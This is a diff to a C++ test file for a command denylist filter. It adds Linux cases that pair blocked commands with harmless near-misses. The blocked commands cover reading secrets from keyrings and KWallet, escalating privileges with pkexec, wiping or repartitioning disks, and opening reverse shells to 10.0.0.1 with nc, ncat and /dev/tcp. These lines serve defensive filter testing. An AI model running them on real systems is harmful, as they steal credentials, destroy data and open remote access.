@@ -96,6 +96,50 @@ TEST_F(CommandFilterTest, EachDenylistRuleHasAHitAndANearMiss) {
       {"Add-MpPreference -ExclusionPath C:\\", "system_firmware", "Get-MpPreference"},
       {"netsh advfirewall set allprofiles state off", "system_firmware",
        "netsh advfirewall set allprofiles state on"},
+      // Linux family: this desktop's own tools for what the catalog's Linux texts
+      // promise to hold back.
+      {"secret-tool lookup target NimbrookRizodiv/device-token", "keychain",
+       "secret-tool --version"},
+      {"secret-tool search --all service github", "keychain", "man secret-tool"},
+      {"secret-tool clear target x", "keychain", "echo secret-tools clear"},
+      {"printf pw | secret-tool store --label=x target y", "keychain", "secret-tool"},
+      {"gdbus call --session --dest org.freedesktop.secrets --object-path "
+       "/org/freedesktop/secrets --method org.freedesktop.Secret.Service.SearchItems {}",
+       "keychain",
+       "gdbus call --session --dest org.freedesktop.Notifications --object-path "
+       "/org/freedesktop/Notifications --method "
+       "org.freedesktop.Notifications.GetServerInformation"},
+      {"dbus-send --session --print-reply --dest=:1.42 /org/freedesktop/secrets/collection/login "
+       "org.freedesktop.Secret.Item.GetSecret",
+       "keychain",
+       "dbus-send --session --dest=org.freedesktop.DBus / org.freedesktop.DBus.ListNames"},
+      {"busctl --user call org.freedesktop.secrets /org/freedesktop/secrets x", "keychain",
+       "busctl --user list"},
+      {"kwallet-query -r github kdewallet", "keychain", "kwallet-query -l kdewallet"},
+      {"pkexec bash", "sudo", "echo pkexecutable"},
+      {"run0 id", "sudo", "rerun0 id"},
+      {"wipefs -a /dev/sdb", "disk_write", "echo wipefsx"},
+      {"dd if=img of=/dev/vda bs=4M", "disk_write", "dd if=/dev/vda of=disk.img"},
+      {"dd if=img of=/dev/xvdb", "disk_write", "dd if=img of=xvdb.img"},
+      {"dd if=img of=/dev/mmcblk0", "disk_write", "dd if=/dev/mmcblk0 of=sd.img"},
+      {"dd if=img of=/dev/loop0", "disk_write", "losetup -a"},
+      {"cat img > /dev/vdb", "disk_write", "cat /dev/vdb > disk.img"},
+      {"cat img >/dev/mmcblk0", "disk_write", "cat img > mmcblk0.img"},
+      {"blkdiscard /dev/nvme0n1", "disk_write", "blkid /dev/nvme0n1"},
+      {"sgdisk --zap-all /dev/sdb", "disk_write", "sgdisk -p /dev/sdb"},
+      {"sgdisk -n1:0:+1G -t1:ef00 /dev/sdb", "disk_write", "sgdisk --print /dev/sdb"},
+      {"parted -s /dev/sdb mklabel gpt", "disk_write", "parted -l"},
+      {"parted /dev/sdb", "disk_write", "parted /dev/sdb print"},
+      {"printf 'rm 1\\nq\\n' | parted /dev/sdb", "disk_write", "parted -s /dev/sdb unit s print"},
+      {"fdisk /dev/sdb", "disk_write", "fdisk -l /dev/sdb"},
+      {"sfdisk /dev/sdb < layout", "disk_write", "sfdisk -d /dev/sdb > layout"},
+      {"cfdisk /dev/sdb", "disk_write", "lsblk"},
+      {"ncat 10.0.0.1 4242 -e /bin/sh", "reverse_shell", "ncat -l 4242"},
+      {"nc -e sh 10.0.0.1 4242", "reverse_shell", "nc -zv 10.0.0.1 22"},
+      {"ncat --sh-exec 'sh' 10.0.0.1 4242", "reverse_shell", "ncat --listen 4242"},
+      {"netcat -c bash 10.0.0.1 4242", "reverse_shell", "netcat -v 10.0.0.1 80"},
+      {"sh -i >& /dev/tcp/10.0.0.1/4242 0>&1", "reverse_shell", "sh -i script.sh"},
+      {"zsh -i 2>&1 > /dev/udp/10.0.0.1/53", "reverse_shell", "ssh -i key host cat /dev/null"},
   };
   for (const auto& c : cases) {
     CommandFilter hit = checkCommandFiltered(state, c.hit);
